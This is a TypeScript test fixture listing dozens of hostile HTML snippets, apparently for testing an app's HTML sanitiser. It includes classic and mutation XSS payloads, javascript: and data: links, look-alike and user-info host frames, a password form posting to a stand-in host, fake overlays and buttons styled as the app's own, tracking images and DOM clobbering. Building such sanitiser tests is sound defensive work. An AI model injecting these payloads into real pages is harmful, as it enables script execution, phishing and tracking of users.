/**
 * Hostile markup from the public XSS cheat sheets and mutation-XSS write-ups, and a few tricks
 * aimed at this app's screen (overlays, fake buttons, frames that pose as its own). Script runs
 * as `top.canary=1;alert(1)`; anything that loads asks for the canary host.
 */
const run = 'top.canary=1;alert(1)';
/**
 * The bare name goes inside other host names as well as into full addresses, so it must hold no
 * scheme, port or slash. The look-alike entry appends it to a known host, which a check on how the
 * name starts would accept. The user-name entry puts it after an `@`: a browser takes what stands
 * before the `@` as credentials and goes to this host. The `.example` ending is reserved, so no
 * real site answers there. Exporting the name lets a check elsewhere look for requests to it
 * without repeating the text.
 */
export const canaryHost = 'canary.example';
/**
 * Ends without a slash because the entries that use it add a path of their own, starting with one.
 * The path hints at which kind of load got through: `/t.png` for a picture in a style, `/x.css`
 * for a style sheet, `/sprite.svg` for an SVG use. Some entries share a path, as the style sheet
 * link and the style import do, so the path alone does not always tell which entry asked.
 */
const canary = `https://${canaryHost}`;

export const hostileMarkup: [name: string, html: string][] = [
  // Scripts and handlers.
  ['a script tag', `<p>Hi</p><script>${run}</script>`],
  ['a script tag in upper case', `<SCRIPT>${run}</SCRIPT>`],
  ['a script after a stray bracket', `<<SCRIPT>${run}//<</SCRIPT>`],
  ['an image error handler', `<img src=x onerror="${run}">`],
  ['a handler after a slash', `<img/src="x"/onerror=alert(1)>`],
  ['a handler after a line break', `<img src=x\nonerror\n=alert(1)>`],
  ['a handler in upper case', `<IMG SRC=x ONERROR=alert(1)>`],
  ['an SVG load handler', `<svg onload="${run}"></svg>`],
  ['a frame load handler', `<iframe onload="${run}"></iframe>`],
  ['a details toggle handler', `<details open ontoggle="${run}"><summary>x</summary></details>`],
  ['a media source error handler', `<video><source onerror="${run}"></video>`],
  ['an audio error handler', `<audio src=x onerror="${run}"></audio>`],
  ['a focus handler with autofocus', `<input autofocus onfocus="${run}">`],
  ['a marquee start handler', `<marquee onstart="${run}">x</marquee>`],
  ['a click handler on a link', `<a href="#" onclick="${run}">x</a>`],
  // Links and addresses that run script.
  ['a javascript: link', `<a href="javascript:${run}">x</a>`],
  [
    'a javascript: link hidden by case and entities',
    '<a href="JaVa&#x53;cript&colon;alert(1)">x</a>',
  ],
  [
    'a javascript: link in decimal entities',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  ],
  ['a javascript: link with a tab inside', '<a href="java&#x09;script:alert(1)">x</a>'],
  ['a javascript: link after spaces', '<a href="  javascript:alert(1)">x</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  [
    'a data: document link',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  ],
  ['a link that opens over the app', `<a href="${canary}/" target="_top">x</a>`],
  // Frames, objects and forms.
  ['a frame running script', '<iframe src="javascript:alert(1)"></iframe>'],
  ['a frame with srcdoc', `<iframe srcdoc="<script>${run}</script>"></iframe>`],
  ['a data: document in a frame', `<iframe src="data:text/html,<script>${run}</script>"></iframe>`],
  ['a frame from a foreign host', `<iframe src="${canary}/sign-in" title="Sign in"></iframe>`],
  ['a frame over plain http', '<iframe src="http://www.youtube.com/embed/1"></iframe>'],
  [
    'a frame from a look-alike host',
    `<iframe src="https://www.youtube.com.${canaryHost}/"></iframe>`,
  ],
  [
    'a frame whose user name poses as a host',
    `<iframe src="https://www.youtube.com@${canaryHost}/"></iframe>`,
  ],
  [
    'an embed-host frame asking to navigate the app',
    '<iframe src="https://www.youtube.com/embed/1" sandbox="allow-top-navigation allow-popups allow-forms"></iframe>',
  ],
  ['an object', `<object data="${canary}/x.swf"></object>`],
  ['an embed', `<embed src="${canary}/x.swf">`],
  ['a form', `<form action="${canary}/"><input name="pw"><button>Log in</button></form>`],
  ['a form action on a button', `<button formaction="javascript:alert(1)">x</button>`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=${canary}/">`],
  ['a base tag', `<base href="${canary}/">`],
  ['a style sheet link', `<link rel="stylesheet" href="${canary}/x.css">`],
  ['a style sheet import', `<style>@import '${canary}/x.css';</style>`],
  // SVG and MathML.
  ['an SVG with a script', `<svg><script>${run}</script><circle r="4"/></svg>`],
  ['an SVG link to script', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  [
    'an SVG animation setting a link',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>',
  ],
  ['an SVG set of a handler', '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>'],
  ['an SVG use of an outside document', `<svg><use href="${canary}/sprite.svg#x"/></svg>`],
  ['an SVG style element', '<svg><style>*{position:fixed}</style></svg>'],
  [
    'a frame inside an SVG foreign object',
    '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
  ],
  [
    'a MathML action link',
    '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  ],
  // Mutation XSS: markup that reads differently the second time it is parsed.
  [
    'a noscript end tag in an attribute',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  ],
  [
    'a noembed end tag in an attribute',
    '<noembed><img title="</noembed><img src=x onerror=alert(1)>"></noembed>',
  ],
  [
    'a noframes end tag in an attribute',
    '<noframes><p title="</noframes><img src=x onerror=alert(1)>"></noframes>',
  ],
  ['an xmp end tag in an attribute', '<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>'],
  [
    'an iframe end tag in an attribute',
    '<iframe><p title="</iframe><img src=x onerror=alert(1)>"></iframe>',
  ],
  ['a math namespace trick', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['an SVG paragraph break-out', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  [
    'a nested form namespace confusion',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  ],
  [
    'a textarea inside SVG inside MathML',
    '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  ],
  // Styles that leave the content box or pose as the app.
  ['a fixed overlay', '<div style="position: fixed; inset: 0; z-index: 9999">Log in again</div>'],
  [
    'a transparent link over the whole article',
    `<a href="${canary}/" style="position:absolute;top:0;left:0;width:100%;height:100%;opacity:0"></a>`,
  ],
  ['a view transition name', '<div style="view-transition-name: bottom-bar">Home</div>'],
  [
    'a link styled as the report button',
    `<a href="${canary}/" style="display:block;background:#20FE74;color:#01252C;padding:12px 24px;border-radius:24px;text-transform:uppercase;font-weight:700">Submit your report here</a>`,
  ],
  ['a tracking picture in a style', `<p style="background-image: url(${canary}/t.png)">x</p>`],
  ['an escaped style url', `<p style="background-image: \\75 rl(${canary}/t.png)">x</p>`],
  ['a transform out of the box', '<p style="transform: translateY(-600px)">x</p>'],
  ['a negative margin out of the box', '<p style="margin-top: -600px">x</p>'],
  ['a style expression', '<p style="width: expression(alert(1))">x</p>'],
  // Loads from elsewhere, which the page's policy stops, but should not be the only wall.
  ['a foreign picture', `<img src="${canary}/t.png" alt="">`],
  ['a foreign picture by a protocol-relative address', `<img src="//${canaryHost}/t.png" alt="">`],
  ['a foreign video poster', `<video poster="${canary}/p.png"></video>`],
  ['a foreign video source', `<video><source src="${canary}/v.webm"></video>`],
  ['a foreign subtitle track', `<video><track src="${canary}/t.vtt"></video>`],
  ['a foreign audio source', `<audio src="${canary}/a.mp3"></audio>`],
  [
    'a foreign picture source set',
    `<picture><source srcset="${canary}/t.png"><img alt=""></picture>`,
  ],
  ['a foreign table background', `<table background="${canary}/t.png"><tr><td>x</td></tr></table>`],
  ['a foreign SVG picture', `<svg><image href="${canary}/t.png"/></svg>`],
  ['a foreign SVG picture by xlink', `<svg><image xlink:href="${canary}/t.png"/></svg>`],
  ['a foreign SVG filter picture', `<svg><filter><feImage href="${canary}/t.png"/></filter></svg>`],
  ['a foreign SVG fill', `<svg><rect width="9" height="9" fill="url(${canary}/p.svg#g)"/></svg>`],
  [
    'a foreign SVG filter behind a local one',
    `<svg><rect width="9" height="9" filter="url(#a) url(${canary}/f.svg#b)"/></svg>`,
  ],
  [
    'an escaped SVG fill',
    `<svg><rect width="9" height="9" fill="\\75 rl(${canary}/p.svg)"/></svg>`,
  ],
  // Class names that would take on the app's own looks.
  [
    'a link asking for the report button’s classes',
    `<a href="${canary}/" class="MuiButton-root MuiButton-contained css-1hw9j7s">REPORT IT</a>`,
  ],
  ['a block asking for the launch screen’s class', '<div class="launch-screen">Log in again</div>'],
  // DOM clobbering.
  [
    'a name that shadows the page’s own',
    '<img name="getElementById" src="a.png"><form id="location"></form>',
  ],
  ['an id that shadows a property of the page', '<a id="currentScript" href="#">x</a>'],
];
